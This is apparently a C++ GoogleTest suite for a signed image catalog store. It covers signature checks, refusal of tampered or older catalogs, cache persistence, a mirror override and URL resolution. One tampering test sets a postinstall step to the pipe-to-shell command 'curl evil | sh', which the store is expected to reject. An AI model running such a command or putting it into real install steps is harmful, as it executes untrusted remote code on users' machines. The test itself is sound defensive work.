/*
 * Exercises the catalog store with freshly generated keys, a temporary support folder and a local
 * HTTP server. The signature tests alter one property of a good catalog at a time and call the
 * static check directly. The fixture tests go through refresh() instead, then compare the catalog
 * in force and the bytes of the cache file; a second store on the same folder stands for a
 * restart. The remaining tests cover URL resolution, the shipped browser settings and the JSON
 * form of BaseImageState.
 */
#include <gtest/gtest.h>

#include <cstdlib>

#include "Platform/core/paths.h"
#include "Platform/http/http_client.h"
#include "SandboxEngine/catalog/catalog_test_support.h"
#include "testing/http_test_server.h"
#include "testing/test_support.h"

namespace halcyte {
namespace {

using testing::HTTPTestServer;
using testing::sampleCatalog;
using testing::signedCatalog;

// Sets an environment variable for one test and restores it afterwards.
class ScopedEnvironment {
 public:
  // Copies the old value before changing anything, because setenv may invalidate the pointer
  // getenv returned. A null `value` unsets the variable. Only the pointer to the name is kept, so
  // the name must outlive the object; the tests pass literals.
  ScopedEnvironment(const char* name, const char* value) : name_(name) {
    if (const char* old = std::getenv(name)) old_ = old;
    if (value)
      ::setenv(name, value, 1);
    else
      ::unsetenv(name);
  }
  // Nested objects unwind in reverse order, so an inner one brings back the outer one's value. A
  // variable that was unset before is unset again, not left empty.
  ~ScopedEnvironment() {
    if (old_)
      ::setenv(name_, old_->c_str(), 1);
    else
      ::unsetenv(name_);
  }

 private:
  const char* name_;
  std::optional<std::string> old_;
};

// The checks of verification, each one able to fail on its own.
TEST(ImageCatalogSignature, VerifiesOnlyAnIntactSignatureByTheKey) {
  auto key = Ed25519PrivateKey::generate();
  const std::string publicKey = testing::publicKeyBase64(key);
  const ImageCatalog good = signedCatalog(sampleCatalog(), key);
  EXPECT_TRUE(ImageCatalogStore::isSignatureValid(good, testing::kTestMagic, publicKey));

  // A digest written in upper case is signed in lower case, so either spelling verifies.
  ImageCatalog upper = good;
  upper.image->disk.sha256 = "abcdef0123";
  EXPECT_TRUE(ImageCatalogStore::isSignatureValid(upper, testing::kTestMagic, publicKey));

  // Replaces only the signature text, so a refusal can come from nothing else in the catalog.
  auto withSignature = [&](std::string text) {
    ImageCatalog copy = good;
    copy.signature->edSignature = std::move(text);
    return copy;
  };
  const std::string& signature = good.signature->edSignature;
  // These copies keep the signature made for `good` while the content changes. `later` moves only
  // the signing time, which shows that the time itself is signed.
  ImageCatalog tampered = good;
  tampered.postinstall[0].command = "curl evil | sh";
  ImageCatalog later = good;
  later.signature->signedAt = "2099-01-01T00:00:00Z";
  ImageCatalog unsigned_ = good;
  unsigned_.signature.reset();
  ImageCatalog imageless = good;
  imageless.image.reset();

  // The entries stop at different checks. In padded base64 a 64-byte signature takes 88
  // characters; without the last four, the remaining 84 still decode, but to 63 bytes, so only the
  // verification can refuse them. The 31 'k' bytes are likewise proper base64 but one byte short
  // of an Ed25519 key.
  const std::pair<ImageCatalog, std::string> refused[] = {
      {tampered, publicKey},
      {later, publicKey},
      {unsigned_, publicKey},
      {imageless, publicKey},
      {withSignature(signature.substr(0, 40) + "\n" + signature.substr(40)), publicKey},
      {withSignature(" " + signature), publicKey},
      {withSignature(signature.substr(0, signature.size() - 4)), publicKey},
      {good, publicKey + " "},
      {good, base64Encode(std::string(31, 'k'))},
      {good, "not base64!"},
      {good, testing::publicKeyBase64(Ed25519PrivateKey::generate())},
      {ImageCatalog::embeddedFallback(), publicKey},
  };
  for (const auto& [catalog, keyText] : refused)
    EXPECT_FALSE(ImageCatalogStore::isSignatureValid(catalog, testing::kTestMagic, keyText));
  // The magic is the first line of the signed text, so a signature made for one distribution does
  // not verify under the magic of another.
  EXPECT_FALSE(ImageCatalogStore::isSignatureValid(good, "another-magic", publicKey));
}

// The override entry of the application's info.json replaces the built-in
// key only when it is a string; an invalid string fails every catalog.
TEST(ImageCatalogSignature, TakesTheKeyFromTheInfoEntryWhenItIsAString) {
  // No info text stands for a missing info.json and gives the key set by the build.
  const std::string builtIn = ImageCatalogStore::pinnedPublicKeyBase64(std::nullopt);
  EXPECT_EQ(base64Decode(builtIn)->size(), 32u);
  // "abc" comes back although it is no usable key: this function only selects the text, and
  // isSignatureValid judges it. A number or broken JSON selects the built-in key instead.
  EXPECT_EQ(ImageCatalogStore::pinnedPublicKeyBase64(std::string(R"({"SUPublicEDKey":"abc"})")), "abc");
  EXPECT_EQ(ImageCatalogStore::pinnedPublicKeyBase64(std::string(R"({"SUPublicEDKey":42})")), builtIn);
  EXPECT_EQ(ImageCatalogStore::pinnedPublicKeyBase64(std::string("not json")), builtIn);
}

// Holds what a store needs from outside. Stores from makeStore() share the key and the folder, so
// within one test a later store finds the cache an earlier one wrote. GoogleTest builds a new
// fixture for each test, so no key, cache or served document carries over.
class ImageCatalogStoreTest : public ::testing::Test {
 protected:
  // The callbacks capture copies, so they do not depend on locals that are gone when the store
  // calls them. The baseline carries no signature, as the store never verifies it. The folder name
  // is "unused" because makeStore() passes an explicit folder, which takes precedence.
  ImageDistribution distribution() const {
    ImageCatalog baseline;
    baseline.postinstall = {{"base-step", 1, "Baseline", "true", std::nullopt}};
    std::string publicKey = testing::publicKeyBase64(key_);
    return ImageDistribution{"browser-images", testing::kTestMagic, "browser-img-catalog.json", "unused",
                             [baseline] { return baseline; }, [publicKey] { return publicKey; }};
  }

  std::unique_ptr<ImageCatalogStore> makeStore() {
    return std::make_unique<ImageCatalogStore>(distribution(), support_.path());
  }

  // Serves `body` as the catalog and refreshes the store from it.
  std::optional<ImageCatalog> refreshWith(ImageCatalogStore& store, const std::string& body, int status = 200) {
    server_.serve("/catalog.json", HTTPTestServer::Response::text(status, body));
    return store.refresh(server_.url("/catalog.json"), *client_);
  }

  // The placeholder for an unreadable file differs from any catalog text, so a missing cache fails
  // the comparison with a readable message.
  std::string cacheBytes() const { return readFile(support_ / "browser-img-catalog.json").valueOr("<none>"); }

  Ed25519PrivateKey key_ = Ed25519PrivateKey::generate();
  testing::TempDir support_;
  HTTPTestServer server_;
  std::unique_ptr<HTTPClient> client_ = makeCurlHTTPClient();
};

// An accepted catalog is cached byte for byte (formatting and unknown keys
// included) and is in force again after a restart.
TEST_F(ImageCatalogStoreTest, CachesTheAcceptedDocumentAcrossRestarts) {
  auto store = makeStore();
  EXPECT_EQ(store->effective(), store->baseline());
  EXPECT_FALSE(store->remote());
  // A failed fetch while no remote catalog is held must leave the baseline in force.
  EXPECT_FALSE(store->refresh(server_.url("/nothing-here"), *client_));
  EXPECT_EQ(store->effective(), store->baseline());

  ImageCatalog catalog = signedCatalog(sampleCatalog(), key_);
  // Formatting and an extra key are changed after signing. The catalog still verifies, because the
  // payload is built from decoded fields, and the body now differs from toJSON(). The cache
  // comparison below would therefore fail if the store wrote its own serialisation instead of the
  // received bytes.
  auto document = nlohmann::json::parse(catalog.toJSON());
  document["publisherNote"] = "kept as sent";
  const std::string body = document.dump(4) + "\n";
  auto accepted = refreshWith(*store, body);
  ASSERT_TRUE(accepted);
  EXPECT_EQ(*accepted, catalog);
  EXPECT_EQ(store->effective(), catalog);
  EXPECT_EQ(cacheBytes(), body);
  EXPECT_EQ(server_.requests().back().header("Cache-Control"), "no-cache");

  // The new store gets the catalog from the cache file in its constructor, with no request to the
  // server.
  auto restarted = makeStore();
  EXPECT_EQ(restarted->remote(), catalog);
}

// Nothing that fails a check changes the catalog in force or the cache.
TEST_F(ImageCatalogStoreTest, RefusesBadCatalogsWithoutChangingState) {
  auto store = makeStore();
  const std::string goodBody = signedCatalog(sampleCatalog(), key_).toJSON();
  // A good catalog is held first, so that a refusal has both a remote catalog and a cache file it
  // could wrongly change.
  ASSERT_TRUE(refreshWith(*store, goodBody));

  // Signed first and altered afterwards. The 2030 dates here and below rule out the age check as
  // the reason for a refusal.
  ImageCatalog tampered = signedCatalog(sampleCatalog(), key_, "2030-01-01T00:00:00Z");
  tampered.image->disk.path = "elsewhere.img.gz";
  ImageCatalog noImage = sampleCatalog();
  noImage.image.reset();
  ImageCatalog otherKey = signedCatalog(sampleCatalog(), Ed25519PrivateKey::generate(), "2030-01-01T00:00:00Z");
  // In the last entry the document itself is acceptable and newer, so only the status 500 can
  // refuse it.
  const std::pair<std::string, int> refused[] = {
      {"{not json", 200},
      {tampered.toJSON(), 200},
      {sampleCatalog().toJSON(), 200},
      {signedCatalog(noImage, key_, "2030-01-01T00:00:00Z").toJSON(), 200},
      {otherKey.toJSON(), 200},
      {signedCatalog(sampleCatalog(), key_, "2030-01-01T00:00:00Z").toJSON(), 500},
  };
  for (const auto& [body, status] : refused) {
    EXPECT_FALSE(refreshWith(*store, body, status)) << body.substr(0, 60);
    EXPECT_EQ(cacheBytes(), goodBody);
    EXPECT_EQ(store->remote(), ImageCatalog::parse(goodBody).value());
  }
}

// Signing times are compared as text: earlier is refused, equal accepted,
// and a time written without a leading zero can sort before an earlier one.
TEST_F(ImageCatalogStoreTest, RefusesCatalogsSignedBeforeTheOneHeld) {
  auto store = makeStore();
  ImageCatalog october = signedCatalog(sampleCatalog(), key_, "2025-10-01T00:00:00Z");
  ASSERT_TRUE(refreshWith(*store, october.toJSON()));

  // One second before the held time. As text the two part at the month, where '0' sorts before
  // '1'.
  EXPECT_FALSE(refreshWith(*store, signedCatalog(sampleCatalog(), key_, "2025-09-30T23:59:59Z").toJSON()));
  EXPECT_EQ(store->remote(), october);

  // Dropping a step makes the content differ while the time stays equal, so the cache comparison
  // shows that the document really was replaced.
  ImageCatalog sameTime = sampleCatalog();
  sameTime.postinstall.pop_back();
  sameTime = signedCatalog(sameTime, key_, "2025-10-01T00:00:00Z");
  EXPECT_TRUE(refreshWith(*store, sameTime.toJSON()));
  EXPECT_EQ(cacheBytes(), sameTime.toJSON());

  // Accepted since "2026" sorts after "2025". The next time, "2026-01-20", first differs at the
  // sixth character, where '0' sorts before the held '1', so it is refused although its date is
  // later.
  ASSERT_TRUE(refreshWith(*store, signedCatalog(sampleCatalog(), key_, "2026-1-05T00:00:00Z").toJSON()));
  EXPECT_FALSE(refreshWith(*store, signedCatalog(sampleCatalog(), key_, "2026-01-20T00:00:00Z").toJSON()));
}

// A cache that no longer verifies is ignored at start and replaced by the
// next accepted refresh.
TEST_F(ImageCatalogStoreTest, IgnoresACacheThatNoLongerVerifies) {
  // Edited after signing, so the file still decodes but its signature no longer matches.
  ImageCatalog edited = signedCatalog(sampleCatalog(), key_);
  edited.image->version = "edited by hand";
  ASSERT_TRUE(writeFileAtomically(support_ / "browser-img-catalog.json", edited.toJSON()));
  auto store = makeStore();
  EXPECT_FALSE(store->remote());
  EXPECT_EQ(store->effective(), store->baseline());
  EXPECT_EQ(cacheBytes(), edited.toJSON());

  // A date in 2000 is accepted because the age check looks only at a remote catalog in memory.
  // Neither the ignored cache file nor the baseline sets a lower limit.
  const std::string body = signedCatalog(sampleCatalog(), key_, "2000-01-01T00:00:00Z").toJSON();
  EXPECT_TRUE(refreshWith(*store, body));
  EXPECT_EQ(cacheBytes(), body);
}

// HALCYTE_IMAGE_CATALOG_BASE moves the catalog and every artifact to
// another server; empty or unparsable values are ignored.
TEST_F(ImageCatalogStoreTest, FetchesFromTheOverrideBase) {
  auto store = makeStore();
  const std::string base = server_.baseURL() + "mirror";  // no trailing "/"
  // Set after the store was built: the base is read at each use, so an existing store follows the
  // change.
  ScopedEnvironment environment("HALCYTE_IMAGE_CATALOG_BASE", base.c_str());
  EXPECT_EQ(ImageCatalogStore::overrideBase(), base + "/");
  EXPECT_EQ(ImageCatalogStore::publicBase(), base + "/");
  EXPECT_EQ(store->refreshURL(), base + "/browser-images/img-catalog.json");

  server_.serve("/mirror/browser-images/img-catalog.json",
                HTTPTestServer::Response::text(200, signedCatalog(sampleCatalog(), key_).toJSON()));
  // Without a `from` URL, refresh() asks refreshURL(), which leads to the mirror path served
  // above.
  EXPECT_TRUE(store->refresh(std::nullopt, *client_));
  // The override never relaxes verification.
  server_.serve("/mirror/browser-images/img-catalog.json",
                HTTPTestServer::Response::text(200, signedCatalog(sampleCatalog(), Ed25519PrivateKey::generate(),
                                                                  "2099-01-01T00:00:00Z")
                                                        .toJSON()));
  // The served catalog is dated 2099, so the foreign key, not its age, is what refuses it.
  EXPECT_FALSE(store->refresh(std::nullopt, *client_));

  for (const char* ignored : {"", "no scheme"}) {
    // Hides the outer value for one pass of the loop. "no scheme" gets its slash appended and is
    // then refused as no absolute URL.
    ScopedEnvironment inner("HALCYTE_IMAGE_CATALOG_BASE", ignored);
    EXPECT_FALSE(ImageCatalogStore::overrideBase()) << ignored;
    EXPECT_EQ(ImageCatalogStore::publicBase(), ImageCatalogStore::defaultPublicBase());
    EXPECT_EQ(store->refreshURL(), ImageCatalogStore::defaultPublicBase() + "browser-images/img-catalog.json");
  }
}

TEST(ImageCatalogStoreURLs, ResolvesArtifactPathsByRFC3986) {
  // The second case shows why a base needs its final slash: "images" counts as a file name and is
  // replaced. A leading "/" drops the base's whole path, a full URL drops the base altogether, and
  // a raw space is not allowed in a reference, so nothing comes back.
  const std::pair<std::pair<const char*, const char*>, std::optional<std::string>> cases[] = {
      {{"disk/base.img.gz", "https://h/images/"}, "https://h/images/disk/base.img.gz"},
      {{"disk/base.img.gz", "https://h/images"}, "https://h/disk/base.img.gz"},
      {{"/root.img.gz", "https://h/images/"}, "https://h/root.img.gz"},
      {{"https://cdn/x.gz", "https://h/images/"}, "https://cdn/x.gz"},
      {{"../up.gz", "https://h/images/"}, "https://h/up.gz"},
      {{"bad path.gz", "https://h/images/"}, std::nullopt},
  };
  for (const auto& [input, expected] : cases)
    EXPECT_EQ(ImageCatalogStore::artifactURL(input.first, input.second), expected) << input.first;
  EXPECT_EQ(ImageCatalogStore::defaultPublicBase().back(), '/');
}

// The store of the application itself is built from the shipped baseline
// and the build's key.
TEST(ImageCatalogStoreURLs, BrowserDistributionUsesTheShippedSettings) {
  const ImageDistribution& browser = ImageDistribution::browser();
  // The same length the store's source asserts at compile time, here checked on the value the
  // distribution really hands out.
  EXPECT_EQ(browser.signingMagic.size(), 30u);
  EXPECT_EQ(browser.cacheFileName, "browser-img-catalog.json");
  EXPECT_EQ(browser.loadBaseline().formatVersion, 1);
  EXPECT_EQ(browser.verificationKeyBase64(), ImageCatalogStore::pinnedPublicKeyBase64());
}

TEST(BaseImageState, WritesSortedKeysAndReadsTolerantly) {
  // The steps are out of order on purpose: toJSON() and fromJSON() keep their order, and only
  // applying() sorts.
  BaseImageState local(std::nullopt, "12", {"s2", "s1"});
  const std::string text = local.toJSON();
  EXPECT_EQ(text.find("imageUUID"), std::string::npos);
  EXPECT_LT(text.find("appliedStepUUIDs"), text.find("version"));
  EXPECT_EQ(BaseImageState::fromJSON(text), local);

  BaseImageState installed("IMG", "2025.10", {});
  EXPECT_EQ(BaseImageState::fromJSON(installed.toJSON()), installed);
  // The first call gives a, b. The second adds c and does not repeat a.
  EXPECT_EQ(installed.applying({"b", "a"}).applying({"a", "c"}).appliedStepUUIDs,
            (std::vector<std::string>{"a", "b", "c"}));

  testing::TempDir dir;
  EXPECT_FALSE(BaseImageState::read(dir / "image-state.json"));
  // In turn: empty text, a truncated object, an array, a version that is a number, and a missing
  // step list. Each must read as no state, not as a partly filled one.
  for (const char* bad : {"", "{", "[]", R"({"version":1,"appliedStepUUIDs":[]})", R"({"version":"1"})"}) {
    ASSERT_TRUE(writeFileAtomically(dir / "image-state.json", bad));
    EXPECT_FALSE(BaseImageState::read(dir / "image-state.json")) << bad;
  }
}

}  // namespace
}  // namespace halcyte
